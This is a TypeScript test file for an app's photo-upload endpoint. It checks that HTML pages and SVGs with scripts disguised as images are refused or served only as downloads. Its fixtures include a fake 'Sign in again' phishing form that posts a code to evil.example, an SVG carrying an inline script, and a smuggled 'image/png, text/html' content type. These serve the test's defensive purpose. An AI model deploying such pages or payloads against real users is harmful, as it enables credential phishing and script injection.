/**
 * What a hostile user could plant under a picture's name — a fake "sign in again" page, a drawing
 * with a script — never opens as a page of the app's own origin: such an upload is refused, and a
 * file the backend holds with any type but a picture's goes to the browser as a download.
 */
import { startHarness, type Harness } from './harness';

let h: Harness;
beforeAll(async () => {
  h = await startHarness();
});
afterAll(async () => {
  await h?.close();
});

const PAGE = '<!doctype html><title>Roamelia</title><h1>Sign in again</h1><form action="https://evil.example/"><input name="code"></form>';
const DRAWING = '<svg xmlns="http://www.w3.org/2000/svg"><script>document.title = "taken"</script><text y="20">Sign in again</text></svg>';

async function signInOverHttp(phoneNumber: string): Promise<{ uid: string; token: string }> {
  const post = async (path: string, body: unknown) => {
    const res = await fetch(`${h.url}${path}`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) });
    return (await res.json()) as Record<string, unknown>;
  };
  const { verificationId } = (await post('/v1/auth/start', { phoneNumber })) as { verificationId: string };
  const confirmed = (await post('/v1/auth/confirm', { verificationId, code: await h.signInCode(phoneNumber) })) as { token: string; user: { uid: string } };
  return { uid: confirmed.user.uid, token: confirmed.token };
}

test("a page or a drawing with a script under a picture's name never opens as a page of the app", async () => {
  const { uid, token } = await signInOverHttp('+44 7700 900401');
  for (const [body, contentType] of [
    [PAGE, 'image/png, text/html'],
    [PAGE, 'image/png'],
    [DRAWING, 'image/jpeg'],
    [DRAWING, 'image/svg+xml'],
  ]) {
    const res = await fetch(`${h.url}/v1/storage/upload?path=${encodeURIComponent(`userPhotos/${uid}/x.jpg`)}`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'Content-Type': contentType, 'X-Upload-Metadata': encodeURIComponent(JSON.stringify({ thumbnailOf: 'p1.jpg' })) },
      body: body,
    });
    expect([contentType, res.status]).toEqual([contentType, 403]);
    const plain = await fetch(`${h.url}/v1/storage/upload?path=${encodeURIComponent(`userPhotos/${uid}/x.jpg`)}`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'Content-Type': contentType },
      body: body,
    });
    expect([contentType, plain.status]).toEqual([contentType, contentType.startsWith('image/svg') || contentType.includes(',') ? 403 : 400]);
  }
  expect(h.server.statFile(`userPhotos/${uid}/x.jpg`)).toBeNull();

  // Files the backend holds with the types their uploaders once gave: opened at their address,
  // each is a download, and no form or script of theirs comes up in the tab.
  const { page, context } = await h.newPage();
  for (const [name, body, contentType] of [
    ['page.jpg', PAGE, 'image/png, text/html'],
    ['drawing.jpg', DRAWING, 'image/svg+xml'],
  ]) {
    const objectPath = `userPhotos/${uid}/${name}`;
    h.server.putFile(objectPath, new TextEncoder().encode(body), { contentType });
    const download = page.waitForEvent('download');
    await page.goto(h.server.downloadUrl(objectPath) as string).catch(() => undefined);
    await (await download).cancel();
    expect(await page.locator('form, svg').count()).toBe(0);
    expect(await page.title()).not.toBe('taken');
  }
  await context.close();
});
